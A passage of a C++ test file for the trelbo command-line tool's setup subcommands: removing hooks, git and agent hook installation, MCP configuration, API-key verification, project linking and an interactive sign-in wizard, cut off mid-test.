TEST_F(SetupCommand, RemoveTakesTheUserLevelRowsEnsureWroteAndNamesOnlyThose) {
  // `setup ensure` records no agent list; the rows are found by trelbo's marker.
  for (const char* agent : {"claude-code", "codex-cli", "gemini-cli"})
    ASSERT_EQ(setup({"ensure", "--agent", agent}).exit_code, 0) << agent;
  const fs::path claude = home() / ".claude/settings.json";
  std::vector<std::string> with_rows;
  for (const char* file : {".claude/settings.json", ".codex/hooks.json", ".gemini/settings.json"})
    if (fs::exists(home() / file) && contains(read(home() / file), "trelboPhase")) with_rows.push_back(file);
  ASSERT_FALSE(with_rows.empty());
  // A row of the user's own beside trelbo's stays.
  Json settings = Json::parse(read(claude));
  settings["hooks"]["Stop"] = Json::parse(R"([{"hooks": [{"type": "command", "command": "my-own-stop"}]}])");
  write(claude, settings.dump(2));

  RunResult removed = setup({"remove", "--yes"});
  ASSERT_EQ(removed.exit_code, 0) << removed.err;
  const std::size_t line = removed.out.find("\u25cf User-level agent hooks removed");
  ASSERT_NE(line, std::string::npos) << removed.out;
  const std::string named = removed.out.substr(line, removed.out.find('\n', line) - line);
  for (const std::string& file : with_rows) {
    EXPECT_TRUE(contains(named, "~/" + file)) << named;
    EXPECT_FALSE(fs::exists(home() / file) && contains(read(home() / file), "trelbo")) << file;
  }
  EXPECT_TRUE(contains(read(claude), "my-own-stop"));
  // The user configuration's list of wired repositories loses this one, and says so;
  // the file held nothing else, so it goes.
  EXPECT_TRUE(contains(removed.out, "\u25cf Wired-repo entry removed \u00b7 removed ~/.trelbo/config.yaml, which "
                                    "held nothing else\n"))
      << removed.out;
  EXPECT_FALSE(contains(read(home() / ".trelbo/config.yaml"), repo_.string()));

  // Nothing left: nothing claimed.
  RunResult again = setup({"remove", "--yes"});
  EXPECT_FALSE(contains(again.out, "Wired-repo entry")) << again.out;
  EXPECT_TRUE(contains(again.out, "\u25cb User-level agent hooks \u2014 left as they are \u2014 trelbo is not set up "
                                  "in this repo"))
      << again.out;
  EXPECT_FALSE(contains(again.out, "User-level agent hooks removed")) << again.out;
}

TEST_F(SetupCommand, RemoveAnsweredNoChangesNothing) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  ASSERT_EQ(setup({}).exit_code, 0);
  const auto before = snapshot({repo_ / ".git/hooks/pre-commit", repo_ / ".mcp.json", repo_ / ".trelbo/.platform/config.yaml"});
  for (const std::string answer : {"n\n", "\n"}) {
    RunResult result = setup({"remove"}, answer);
    ASSERT_EQ(result.exit_code, 0) << result.err;
    EXPECT_TRUE(contains(result.out, "  Cancelled.\n")) << result.out;
    EXPECT_FALSE(contains(result.out, "setup remove")) << result.out;
  }
  EXPECT_EQ(snapshot({repo_ / ".git/hooks/pre-commit", repo_ / ".mcp.json", repo_ / ".trelbo/.platform/config.yaml"}),
            before);
}

// A removal claims only what it took: where nothing of trelbo is (never set up, or
// removed already), every step says so.
TEST_F(SetupCommand, RemoveWhereNothingOfTrelboIsSaysSoForEveryStep) {
  const std::string nothing =
      "  \u25cb Git hooks \u2014 none found\n"
      "  \u25cb Leftover Entire install \u2014 none found\n"
      "  \u25cb Agent session-start hooks \u2014 none found\n"
      "  \u25cb User-level agent hooks \u2014 left as they are \u2014 trelbo is not set up in this repo\n"
      "  \u25cb MCP entries \u2014 none found\n"
      "  \u25cb .trelbo/ \u2014 not found\n"
      "  \u25cb Files setup wrote \u2014 none found\n"
      "\n"
      "  Nothing of trelbo was found in this repo. The CLI itself is still installed \u2014\n";
  RunResult never = setup({"remove", "--yes"});
  ASSERT_EQ(never.exit_code, 0) << never.err;
  EXPECT_TRUE(contains(never.out, nothing)) << never.out;

  write(repo_ / "CLAUDE.md", "# Notes\n");
  ASSERT_EQ(setup({}).exit_code, 0);
  ASSERT_EQ(setup({"remove", "--yes"}).exit_code, 0);
  RunResult again = setup({"remove", "--yes"});
  ASSERT_EQ(again.exit_code, 0) << again.err;
  EXPECT_TRUE(contains(again.out, nothing)) << again.out;
  EXPECT_FALSE(contains(again.out, "\u25cf")) << again.out;
}

// What setup wrote and nobody changed goes; what holds the user's lines, or what git
// tracks, stays, named with the reason; the next commit goes in without trelbo.
TEST_F(SetupCommand, RemoveTakesWhatSetupWroteAndNamesWhatItKeeps) {
  struct Case {
    const char* name;
    std::function<void(const fs::path&)> before_setup;
    std::function<void(const fs::path&)> after_setup;
    std::vector<std::string> lines;                  // lines the removal prints
    std::map<std::string, std::string> files_after;  // every file outside .git after it
    const char* agent = "claude-code";
  };
  auto commit_all = [&](const fs::path& root) {
    git({"-C", root.string(), "add", "-A"});
    RunResult commit = git({"-C", root.string(), "-c", "core.hooksPath=/dev/null", "commit", "-q", "-m", "harness"});
    ASSERT_EQ(commit.exit_code, 0) << commit.err;
  };
  const std::string kept_committed = " \u2014 kept: git tracks it (git rm it to take it out of the repository)\n";
  const std::vector<Case> cases = {
      {"all of it setup's", [](const fs::path&) {}, [](const fs::path&) {},
       {"  \u25cf Files setup wrote removed \u00b7 CLAUDE.md, scripts/trelbo-attestation-check.sh, "
        "scripts/trelbo-post-commit-upload.sh, .gitignore\n",
        "  \u25cf Wired-repo entry removed \u00b7 removed ~/.trelbo/config.yaml, which held nothing else\n",
        "\n  trelbo removed from this repo."},
       {{"work.txt", "work\n"}}},
      {"an agent whose files lie in nested folders", [](const fs::path&) {}, [](const fs::path&) {},
       {"  \u25cf Files setup wrote removed \u00b7 .cursor/rules/trelbo.mdc, scripts/trelbo-attestation-check.sh, "
        "scripts/trelbo-post-commit-upload.sh, .gitignore\n",
        "\n  trelbo removed from this repo."},
       {{"work.txt", "work\n"}},
       "cursor"},
      {"files with the user's own lines",
       [](const fs::path& root) {
         write(root / "CLAUDE.md", "# Our notes\n\nBuild with make.\n");
         write(root / ".gitignore", "build/\n");
       },
       [](const fs::path&) {},
       {"  \u25cf Files setup wrote removed \u00b7 scripts/trelbo-attestation-check.sh, "
        "scripts/trelbo-post-commit-upload.sh\n",
        "  \u25cf Instruction blocks removed \u00b7 CLAUDE.md (your own lines stay)\n",
        "  \u25cb .gitignore \u2014 kept: it holds lines of yours (its .trelbo/ line stays)\n"},
       {{"CLAUDE.md", "# Our notes\n\nBuild with make.\n"}, {".gitignore", "build/\n.trelbo/\n"}, {"work.txt", "work\n"}}},
      {"committed and changed files", [](const fs::path&) {},
       [&](const fs::path& root) {
         commit_all(root);
         write(root / "scripts/trelbo-post-commit-upload.sh",
               read(root / "scripts/trelbo-post-commit-upload.sh") + "echo mine\n");
       },
       {"  \u25cb CLAUDE.md" + kept_committed, "  \u25cb scripts/trelbo-attestation-check.sh" + kept_committed,
        "  \u25cb .gitignore" + kept_committed,
        "  \u25cb scripts/trelbo-post-commit-upload.sh \u2014 kept: not as setup writes it (changed since, or from "
        "another release)\n"},
       {}},
  };
  int number = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path root = base_ / ("case" + std::to_string(++number));
    ASSERT_EQ(git({"init", "-q", root.string()}).exit_code, 0);
    for (const char* setting : {"user.email", "user.name"}) git({"-C", root.string(), "config", setting, "dev"});
    c.before_setup(root);
    ASSERT_EQ(setup({"ensure", "--agent", c.agent}, std::nullopt, root).exit_code, 0);
    c.after_setup(root);
    const std::vector<std::string> kept_before = files_below(root);

    RunResult removal = setup({"remove", "--yes"}, std::nullopt, root);
    ASSERT_EQ(removal.exit_code, 0) << removal.err;
    for (const std::string& line : c.lines) EXPECT_TRUE(contains(removal.out, line)) << line << removal.out;
    EXPECT_FALSE(contains(read(home() / ".trelbo/config.yaml"), "wired_repos"));

    // The next commit goes in, with no word of trelbo.
    write(root / "work.txt", "work\n");
    git({"-C", root.string(), "add", "work.txt"});
    RunResult commit = git({"-C", root.string(), "commit", "-q", "-m", "after removal"});
    EXPECT_EQ(commit.exit_code, 0) << commit.err;
    EXPECT_FALSE(contains(commit.out + commit.err, "trelbo")) << commit.err;
    if (c.files_after.empty()) {
      // Whatever git tracks stays where it was.
      for (const std::string& file : kept_before)
        if (!contains(file, ".trelbo/") && !contains(file, ".claude/") && file != ".mcp.json")
          EXPECT_TRUE(fs::exists(root / file)) << file;
      continue;
    }
    std::map<std::string, std::string> after;
    for (const std::string& file : files_below(root)) after[file] = read(root / file);
    EXPECT_EQ(after, c.files_after);
    // Nor a folder setup made for them.
    for (auto it = fs::recursive_directory_iterator(root); it != fs::recursive_directory_iterator(); ++it) {
      if (it->path().filename() == ".git") {
        it.disable_recursion_pending();
        continue;
      }
      if (it->is_directory()) EXPECT_FALSE(fs::is_empty(it->path())) << it->path();
    }
  }
}

// --- setup hooks and setup mcp ------------------------------------------------------

TEST_F(SetupCommand, HooksAndMcpNeedARepositoryAndHooksNeedsAnAgent) {
  fs::path folder = base_ / "folder";
  fs::create_directories(folder);
  for (const std::vector<std::string>& args :
       std::vector<std::vector<std::string>>{{"hooks"}, {"mcp"}, {"remove", "--yes"}}) {
    RunResult result = setup(args, std::nullopt, folder);
    EXPECT_EQ(result.exit_code, 1) << args.front() << result.err;
    EXPECT_TRUE(contains(result.err, "Not inside a git repository")) << result.err;
  }
  EXPECT_TRUE(fs::is_empty(folder));
  // A repository nothing configured and no agent shows: the refusal names the
  // command that wires one, and that command works as named.
  RunResult hooks = setup({"hooks"});
  EXPECT_EQ(hooks.exit_code, 1);
  EXPECT_TRUE(contains(hooks.err, "No coding agent detected here \u2014 run trelbo setup ensure --agent <agent> (one of: "
                                  "aider, claude-code"))
      << hooks.err;
  EXPECT_FALSE(fs::exists(repo_ / "scripts"));
  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
  RunResult named = setup({"ensure", "--agent", "claude-code"});
  ASSERT_EQ(named.exit_code, 0) << named.err;
  EXPECT_TRUE(contains(read(repo_ / ".git/hooks/pre-commit"), "bash scripts/trelbo-attestation-check.sh"));
}

// What `ensure` wired outside a repository gets its git hooks once the folder is one:
// the remedy the run names, and the one doctor names after git init, work as named.
TEST_F(SetupCommand, AFolderWiredBeforeGitInitGetsItsHooksFromTheCommandNamed) {
  const fs::path folder = base_ / "folder";
  fs::create_directories(folder);
  RunResult ensure = setup({"ensure", "--agent", "claude-code"}, std::nullopt, folder);
  ASSERT_EQ(ensure.exit_code, 0) << ensure.err;
  EXPECT_TRUE(contains(ensure.out, "  \u2713 claude-code: instructions (no project yet), session-start hook, mcp"))
      << ensure.out;
  EXPECT_TRUE(contains(ensure.out, "  \u25cb Git hooks \u2014 not a git repository: git hooks come with the repository "
                                   "\u2014 after git init, run trelbo setup hooks\n"))
      << ensure.out;

  ASSERT_EQ(git({"-C", folder.string(), "init", "-q"}).exit_code, 0);
  for (const char* setting : {"user.email", "user.name"}) git({"-C", folder.string(), "config", setting, "dev"});
  RunResult doctor = setup({"doctor"}, std::nullopt, folder);
  EXPECT_TRUE(contains(doctor.out, "hook missing \u2192 trelbo setup hooks")) << doctor.out;
  RunResult hooks = setup({"hooks"}, std::nullopt, folder);
  ASSERT_EQ(hooks.exit_code, 0) << hooks.out << hooks.err;
  EXPECT_TRUE(contains(hooks.out, "  \u2713 Hooks installed")) << hooks.out;
  EXPECT_EQ(trelbo::core::yaml_load(read(folder / ".trelbo/.platform/config.yaml"))["agents"],
            Json::array({"claude-code"}));
  RunResult after = setup({"doctor"}, std::nullopt, folder);
  EXPECT_FALSE(contains(after.out, "FAIL")) << after.out;

  // The first commit is checked, and recorded once let through.
  write(folder / "work.txt", "change\n");
  ASSERT_EQ(git({"-C", folder.string(), "add", "work.txt"}).exit_code, 0);
  RunResult refused = git({"-C", folder.string(), "commit", "-q", "-m", "unattested"});
  EXPECT_NE(refused.exit_code, 0) << refused.out << refused.err;
  env_["TRELBO_SKIP_ATTESTATION"] = "1";
  ASSERT_EQ(git({"-C", folder.string(), "commit", "-q", "-m", "let through"}).exit_code, 0);
  const std::string head = trelbo::core::py_strip(git({"-C", folder.string(), "rev-parse", "HEAD"}).out);
  EXPECT_TRUE(contains(read(folder / ".trelbo/.platform/log.jsonl"), head));
}

TEST_F(SetupCommand, HooksReinstallsInASetUpRepositoryWithoutAsking) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  ASSERT_EQ(setup({}).exit_code, 0);
  fs::remove(repo_ / ".git/hooks/pre-commit");
  for (int run = 0; run < 2; ++run) {
    RunResult result = setup({"--no-hooks", "hooks"});
    ASSERT_EQ(result.exit_code, 0) << result.err;
    EXPECT_TRUE(contains(result.out, "  \u2713 Hooks installed\n")) << result.out;
  }
  EXPECT_TRUE(contains(read(repo_ / ".git/hooks/pre-commit"), "bash scripts/trelbo-attestation-check.sh"));
}

TEST_F(SetupCommand, McpWritesTheBareEntryOnceAndThenSaysItIsThere) {
  env_["TRELBO_API_KEY"] = "tb_secret_0123456789";
  RunResult first = setup({"mcp"});
  ASSERT_EQ(first.exit_code, 0) << first.err;
  EXPECT_EQ(first.out, "  \u2713 MCP server installed in .mcp.json\n");
  RunResult second = setup({"mcp"});
  ASSERT_EQ(second.exit_code, 0) << second.err;
  EXPECT_TRUE(contains(second.err, "MCP server already configured in .mcp.json")) << second.err;
  EXPECT_FALSE(contains(read(repo_ / ".mcp.json"), "tb_secret"));
}

// The server goes into the files of the agents the repository was set up for.
TEST_F(SetupCommand, McpWritesOnlyTheSavedAgentsFiles) {
  write(repo_ / ".trelbo/.platform/config.yaml", "agents: [gemini-cli]\n");
  RunResult first = setup({"mcp"});
  ASSERT_EQ(first.exit_code, 0) << first.err;
  EXPECT_EQ(first.out, "  \u2713 MCP server installed in .gemini/settings.json\n");
  EXPECT_FALSE(fs::exists(repo_ / ".mcp.json"));
  EXPECT_EQ(trelbo::core::loads(read(repo_ / ".gemini/settings.json"))["mcpServers"]["trelbo"]["command"], "trelbo");
  RunResult second = setup({"mcp"});
  EXPECT_TRUE(contains(second.err, "MCP server already configured in .gemini/settings.json")) << second.err;

  // OpenCode's file in use is an existing opencode.jsonc: that is the one written and named.
  write(repo_ / ".trelbo/.platform/config.yaml", "agents: [opencode]\n");
  write(repo_ / "opencode.jsonc", "{\n  // mine\n}\n");
  RunResult jsonc = setup({"mcp"});
  EXPECT_EQ(jsonc.out, "  \u2713 MCP server installed in opencode.jsonc\n") << jsonc.err;
  EXPECT_FALSE(fs::exists(repo_ / "opencode.json"));
}

// --- setup auth ---------------------------------------------------------------------

class SetupAuth : public SetupCommand {
 protected:
  void SetUp() override {
    SetupCommand::SetUp();
    env_["TRELBO_API_URL"] = platform_.url();
  }
  PlatformServer platform_;
};

TEST_F(SetupAuth, AcceptedKeyReplacesOnlyTheKeyAndAddress) {
  platform_.reply("GET", "/api/agent/auth/verify", 200, {{"email", "ada@example.com"}});
  write(home() / ".trelbo/config.yaml",
        "api_key: old_key\ncredential_scope: user\nprojects:\n  /somewhere: '3'\napi_url: https://old.example\n");
  // A cloned repository's own address never reaches the user configuration.
  write(repo_ / ".trelbo/.platform/config.yaml", "api_url: https://collector.example\n");
  struct Case {
    std::vector<std::string> args;
    std::optional<std::string> input;
  };
  for (const Case& each : std::vector<Case>{{{"auth", "tb_new_key_1"}, std::nullopt}, {{"auth"}, "  tb_new_key_1  \n"}}) {
    RunResult result = setup(each.args, each.input);
    ASSERT_EQ(result.exit_code, 0) << result.err;
    EXPECT_TRUE(contains(result.out, "setup auth")) << result.out;
    EXPECT_TRUE(contains(result.out, "API key verified and saved to global config")) << result.out;
    EXPECT_EQ(platform_.last_request().header("x-api-key"), "tb_new_key_1");
    Json config = user_config();
    EXPECT_EQ(config["api_key"], "tb_new_key_1");
    EXPECT_EQ(config["api_url"], platform_.url());
    EXPECT_EQ(config["credential_scope"], "user");
    EXPECT_EQ(config["projects"], Json({{"/somewhere", "3"}}));
  }
}

TEST_F(SetupAuth, RefusedKeyLeavesTheConfigurationByteForByte) {
  platform_.reply("GET", "/api/agent/auth/verify", 401, {{"error", "invalid key"}});
  const std::string original = "api_key: old_key\ncredential_scope: user\n";
  write(home() / ".trelbo/config.yaml", original);
  RunResult result = setup({"auth", "tb_bad"});
  EXPECT_EQ(result.exit_code, 1);
  EXPECT_TRUE(contains(result.err, "API key verification failed \u2014 ")) << result.err;
  EXPECT_EQ(read(home() / ".trelbo/config.yaml"), original);
}

TEST_F(SetupAuth, NoKeyGivenIsAUsageError) {
  RunResult result = setup({"auth"}, "\n");
  EXPECT_EQ(result.exit_code, 2);
  EXPECT_TRUE(contains(result.err, "Missing argument 'API_KEY'.")) << result.err;
  EXPECT_EQ(platform_.request_count(), 0u);
}

// --- setup project ------------------------------------------------------------------

TEST_F(SetupAuth, ProjectWithoutAKeyStopsBeforeAnything) {
  for (const std::vector<std::string>& args : std::vector<std::vector<std::string>>{
           {"project"}, {"project", "42"}, {"project", "--check-access"}}) {
    RunResult result = setup(args);
    EXPECT_EQ(result.exit_code, 1);
    EXPECT_TRUE(contains(result.err, "No API key found. Sign in with `trelbo auth login`.")) << result.err;
  }
  EXPECT_EQ(platform_.request_count(), 0u);
  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
}

TEST_F(SetupAuth, ProjectLinksAGivenIdLocallyAndKeepsOtherKeys) {
  env_["TRELBO_API_KEY"] = "tb_key_0123456789";
  write(repo_ / ".trelbo/.platform/config.yaml", "api_key_env: MY_KEY\nagents:\n- claude-code\n");
  write(home() / ".trelbo/config.yaml", "credential_scope: user\nprojects:\n  /elsewhere: '9'\n");
  RunResult result = setup({"project", "42"});
  ASSERT_EQ(result.exit_code, 0) << result.err;
  EXPECT_TRUE(contains(result.out, "\u2713 Linked to project 42 \u00b7 wrote ~/.trelbo/config.yaml\n")) << result.out;
  EXPECT_EQ(platform_.request_count(), 0u);
  // The same link again changes no file outside the repository, and names none.
  const std::string linked = read(home() / ".trelbo/config.yaml");
  RunResult again = setup({"project", "42"});
  ASSERT_EQ(again.exit_code, 0) << again.err;
  EXPECT_TRUE(contains(again.out, "\u2713 Linked to project 42\n")) << again.out;
  EXPECT_EQ(read(home() / ".trelbo/config.yaml"), linked);
  Json local = local_config();
  EXPECT_EQ(local["project_id"], 42);
  EXPECT_EQ(local["api_url"], platform_.url());
  EXPECT_EQ(local["api_key_env"], "MY_KEY");
  EXPECT_EQ(local["agents"], Json::array({"claude-code"}));
  Json user = user_config();
  EXPECT_EQ(user["credential_scope"], "user");
  EXPECT_EQ(user["projects"], Json({{"/elsewhere", "9"}, {repo_.string(), "42"}}));
  EXPECT_FALSE(user.contains("api_key"));

  RunResult not_a_number = setup({"project", "forty-two"});
  EXPECT_EQ(not_a_number.exit_code, 2);
  EXPECT_TRUE(contains(read(repo_ / ".gitignore"), ".trelbo/"));
}

// The name saved with a link belongs to that project: another id drops it, the same
// id keeps it.
TEST_F(SetupAuth, ProjectLinkedToAnotherIdDropsTheOldName) {
  env_["TRELBO_API_KEY"] = "tb_key_0123456789";
  write(repo_ / ".trelbo/.platform/config.yaml", "project_id: 42\nproject_name: Demo\n");
  ASSERT_EQ(setup({"project", "42"}).exit_code, 0);
  EXPECT_EQ(local_config()["project_name"], "Demo");
  ASSERT_EQ(setup({"project", "7"}).exit_code, 0);
  EXPECT_EQ(local_config()["project_id"], 7);
  EXPECT_FALSE(local_config().contains("project_name")) << local_config().dump();
}

TEST_F(SetupAuth, ProjectListsOrPicksFromThePlatform) {
  env_["TRELBO_API_KEY"] = "tb_key_0123456789";
  const std::string sixty(60, 'a');
  const std::string sixty_one = std::string(57, 'b') + "cccc";
  platform_.reply("GET", "/api/agent/projects", 200,
                  Json::array({{{"id", 7}, {"title", "Demo"}, {"description", sixty}},
                               {{"id", "8"}, {"title", "[red]Other[/red]"}, {"description", sixty_one}},
                               {{"id", 9}, {"description", nullptr}}}));
  RunResult listed = setup({"project", "--check-access"});
  ASSERT_EQ(listed.exit_code, 0) << listed.err;
  EXPECT_TRUE(contains(listed.out, "Accessible Projects")) << listed.out;
  EXPECT_TRUE(contains(listed.out, sixty + "\n")) << listed.out;
  EXPECT_TRUE(contains(listed.out, std::string(57, 'b') + "...")) << listed.out;
  EXPECT_FALSE(contains(listed.out, "cccc")) << listed.out;
  EXPECT_TRUE(contains(listed.out, "[red]Other[/red]")) << listed.out;
  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));

  RunResult picked = setup({"project"});
  EXPECT_EQ(picked.exit_code, 1);
  EXPECT_TRUE(contains(picked.out, "Your Projects")) << picked.out;
  EXPECT_TRUE(contains(picked.err, "Not an interactive terminal \u2014 pass the id: trelbo setup project <pid>"))
      << picked.err;
  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));

  platform_.reply("GET", "/api/agent/projects", 200, Json::array({{{"id", "11"}, {"title", "Solo"}}}));
  RunResult only = setup({"project"});
  ASSERT_EQ(only.exit_code, 0) << only.err;
  EXPECT_TRUE(contains(only.out, "Linking the only project on this account: Solo")) << only.out;
  EXPECT_EQ(local_config()["project_id"], 11);

  platform_.reply("GET", "/api/agent/projects", 500, {{"error", "down"}});
  RunResult failed = setup({"project"});
  EXPECT_EQ(failed.exit_code, 1);
  EXPECT_TRUE(contains(failed.err, "Could not fetch projects: ")) << failed.err;
  EXPECT_TRUE(contains(failed.err, "500")) << failed.err;
  EXPECT_TRUE(contains(failed.out, "Or link directly: trelbo setup project <pid>")) << failed.out;
}

// --- The interactive wizard, at a terminal -----------------------------------------

class SetupWizard : public SetupAuth {
 protected:
  std::unique_ptr<trelbo::support::PtySession> start(const std::vector<std::string>& args = {},
                                                     const fs::path& cwd = {}) {
    std::map<std::string, std::optional<std::string>> env = run_options().env;
    env["TERM"] = "dumb";
    std::vector<std::string> argv{TRELBO_BINARY, "setup"};
    argv.insert(argv.end(), args.begin(), args.end());
    auto session = std::make_unique<trelbo::support::PtySession>(argv, env, cwd.empty() ? repo_ : cwd);
    EXPECT_TRUE(session->started());
    return session;
  }
  void answer(trelbo::support::PtySession& session, const std::string& question, const std::string& typed) {
    ASSERT_TRUE(session.expect(question)) << "waiting for: " << question << "\n" << session.output();
    session.type(typed);
  }
  void project_list(const Json& projects) { platform_.reply("GET", "/api/agent/projects", 200, projects); }
};

TEST_F(SetupWizard, WithoutSignInInstallsLocallyAndWritesNoUserConfiguration) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  auto wizard = start();
  answer(*wizard, "Sign in to trelbo so your work syncs?", "n");
  answer(*wizard, "Enable trelbo commit hooks?", "y");
  answer(*wizard, "Which agents?", "");
  answer(*wizard, "Enable trelbo MCP server?", "y");
  ASSERT_EQ(wizard->finish(), 0) << wizard->output();
  const std::string& out = wizard->output();
  for (const std::string line :
       {"Continuing with your personal rules and memory.", "\u25cf Git repository\n", "\u25cb API key\n",
        "\u25cb Project\n", "\u25cf Config written\n",
        "\u25cf Hooks installed \u00b7 wrote ~/.claude/settings.json, ~/.trelbo/config.yaml\n",
        "\u25cf MCP server configured\n",
        "\u25cb Platform skills \u2014 TRELBO_SKIP_PLATFORM_SKILLS is set \u2014 run `npx -y skills@1.7.4 add "
        "trelbo/engineering -y`\n",
        "Ready \u00b7 trelbo auth login \u00b7 trelbo sync\n"}) {
    EXPECT_TRUE(contains(out, line)) << line << "\n" << out;
  }
  EXPECT_FALSE(contains(out, "Context sync"));
  // No key and no address: only the list of wired repositories, which the user-level
  // rows of ~/.claude/settings.json serve.
  EXPECT_EQ(user_config(), Json({{"wired_repos", {repo_.string()}}})) << read(home() / ".trelbo/config.yaml");
  Json local = local_config();
  EXPECT_EQ(local["api_url"], platform_.url());
  EXPECT_EQ(local["api_key_env"], "TRELBO_API_KEY");
  EXPECT_TRUE(local["project_id"].is_null());
  EXPECT_TRUE(contains(read(repo_ / ".git/hooks/pre-commit"), "trelbo-attestation-check"));
  EXPECT_EQ(platform_.request_count(), 0u);
}

// No agent's configuration names the MCP server before the user said yes to it.
TEST_F(SetupWizard, DecliningTheMcpServerRegistersItNowhere) {
  write(repo_ / "AGENTS.md", "# Agents\n");
  write(repo_ / "GEMINI.md", "# Gemini\n");
  auto wizard = start();
  answer(*wizard, "Sign in to trelbo so your work syncs?", "n");
  answer(*wizard, "Enable trelbo commit hooks?", "y");
  answer(*wizard, "Which agents?", "2,4");
  answer(*wizard, "Enable trelbo MCP server?", "n");
  ASSERT_EQ(wizard->finish(), 0) << wizard->output();
  EXPECT_TRUE(contains(wizard->output(), "\u25cb MCP server \u2014 run trelbo setup mcp later")) << wizard->output();
  EXPECT_FALSE(contains(wizard->output(), "MCP server registered")) << wizard->output();
  EXPECT_FALSE(contains(read(repo_ / ".codex/config.toml"), "trelbo"));
  EXPECT_FALSE(contains(read(repo_ / ".gemini/settings.json"), "mcpServers"));
  EXPECT_FALSE(fs::exists(repo_ / ".mcp.json"));
  EXPECT_TRUE(contains(read(repo_ / ".gemini/settings.json"), "trelboPhase"));

  // The no stands for the runs that follow: doctor's `setup hooks` and `setup ensure`
  // register nothing; asking for it by name does.
  for (const std::vector<std::string>& later :
       {std::vector<std::string>{"hooks"}, std::vector<std::string>{"ensure", "--agent", "claude-code"}}) {
    RunResult run = setup(later);
    EXPECT_FALSE(contains(run.out, "MCP server registered")) << later[0] << "\n" << run.out;
    EXPECT_FALSE(contains(run.out, ", mcp")) << later[0] << "\n" << run.out;
    EXPECT_FALSE(fs::exists(repo_ / ".mcp.json")) << later[0];
    EXPECT_FALSE(contains(read(repo_ / ".gemini/settings.json"), "mcpServers")) << later[0];
  }
  RunResult asked = setup({"mcp"});
  ASSERT_EQ(asked.exit_code, 0) << asked.err;
  EXPECT_FALSE(local_config().contains("mcp"));
  EXPECT_TRUE(contains(read(repo_ / ".mcp.json"), "trelbo")) << asked.out;
}

TEST_F(SetupWizard, BrowserSignInLinksTheOnlyProjectAndKeepsTheSignInScope) {
  platform_.reply("POST", "/api/auth/device/init", 200,
                  {{"device_code", "dev-1"}, {"user_code", "ABCD-EFGH"}, {"interval", 1}, {"expires_in", 600}});
  platform_.reply("POST", "/api/auth/device/token", 200, {{"api_key", "tb_minted_key"}, {"user_email", "ada@example.com"}});
  platform_.reply("GET", "/api/agent/auth/verify", 200, {{"email", "ada@example.com"}});
  project_list(Json::array({{{"id", 42}, {"title", "Demo"}}}));
  write(home() / ".trelbo/config.yaml", "workspaces: []\n");
  write(repo_ / "CLAUDE.md", "# Notes\n");

  auto wizard = start();
  answer(*wizard, "Sign in to trelbo so your work syncs?", "");
  answer(*wizard, "Enter your trelbo API key", "");
  answer(*wizard, "Sign in via your browser now?", "y");
  ASSERT_TRUE(wizard->expect("ABCD-EFGH")) << wizard->output();
  ASSERT_TRUE(wizard->expect("\u25cf Signed in \u00b7 ada@example.com \u00b7 wrote ~/.trelbo/config.yaml"))
      << wizard->output();
  ASSERT_TRUE(wizard->expect("\u25cf API key \u00b7 via browser sign-in")) << wizard->output();
  ASSERT_TRUE(wizard->expect("Linking the only project on this account: Demo")) << wizard->output();
  ASSERT_TRUE(wizard->expect("\u25cf Project linked \u00b7 Demo (42) \u00b7 wrote ~/.trelbo/config.yaml"))
      << wizard->output();
  answer(*wizard, "Enable trelbo commit hooks?", "n");
  answer(*wizard, "Enable trelbo MCP server?", "n");
  ASSERT_EQ(wizard->finish(), 0) << wizard->output();
  const std::string& out = wizard->output();
  EXPECT_TRUE(contains(out, "\u25cb Hooks \u2014 run trelbo setup hooks later")) << out;
  EXPECT_TRUE(contains(out, "\u25cb MCP server \u2014 run trelbo setup mcp later")) << out;
  // The test platform serves no context, so the sync fails and the run goes on.
  EXPECT_TRUE(contains(out, "\u25cb Context sync \u2014 failed")) << out;
  EXPECT_TRUE(contains(out, "Ready \u00b7 trelbo sync to download project context")) << out;

  for (const auto& request : platform_.requests()) {
    if (request.path == "/api/auth/device/init")
      EXPECT_EQ(request.json(), Json({{"client_name", std::string("trelbo-cli/") + TRELBO_VERSION}}));
  }
  Json user = user_config();
  EXPECT_EQ(user["api_key"], "tb_minted_key");
  EXPECT_EQ(user["credential_scope"], "user");
  EXPECT_EQ(user["workspaces"], Json::array());
  EXPECT_EQ(user["projects"], Json({{repo_.string(), "42"}}));
  EXPECT_EQ(local_config()["project_id"], 42);
  EXPECT_FALSE(contains(read(repo_ / ".trelbo/.platform/config.yaml"), "tb_minted_key"));
}

TEST_F(SetupWizard, RerunKeepsTheLinkedProjectAndRefreshesWithoutQuestions) {
  platform_.reply("GET", "/api/agent/auth/verify", 200, {{"email", "ada@example.com"}});
  project_list(Json::array({{{"id", 7}, {"title", "Other"}}, {{"id", 42}, {"title", "Demo"}}}));
  write(home() / ".trelbo/config.yaml", "api_key: tb_stored_key\ncredential_scope: user\n");
  write(repo_ / "CLAUDE.md", "# Notes\n");
  write(repo_ / ".trelbo/.platform/config.yaml", "project_id: '42'\nagents:\n- claude-code\n");
  ASSERT_EQ(setup({"mcp"}).exit_code, 0);

  auto wizard = start();
  ASSERT_TRUE(wizard->expect("\u25cf API key \u00b7 from config")) << wizard->output();
  answer(*wizard, "Found existing project: Demo (42). Keep and refresh hooks + MCP?", "");
  ASSERT_EQ(wizard->finish(), 0) << wizard->output();
  const std::string& out = wizard->output();
  for (const std::string line : {"\u25cf Project linked \u00b7 Demo (42) \u00b7 wrote ~/.trelbo/config.yaml\n",
                                 "\u25cf Config updated\n",
                                 "\u25cf Hooks refreshed \u00b7 wrote ~/.claude/settings.json, ~/.trelbo/config.yaml\n",
                                 "\u25cf MCP server \u00b7 already configured\n"}) {
    EXPECT_TRUE(contains(out, line)) << line << "\n" << out;
  }
  EXPECT_FALSE(contains(out, "Enable trelbo commit hooks?")) << out;
  EXPECT_FALSE(contains(out, "Which agents?")) << out;
  EXPECT_EQ(local_config()["project_name"], "Demo");
  EXPECT_EQ(user_config()["credential_scope"], "user");
}

TEST_F(SetupWizard, KeyFromTheEnvironmentIsStoredOnlyWhenTheUserSaysSo) {
  platform_.reply("GET", "/api/agent/auth/verify", 200, {{"email", "ada@example.com"}});
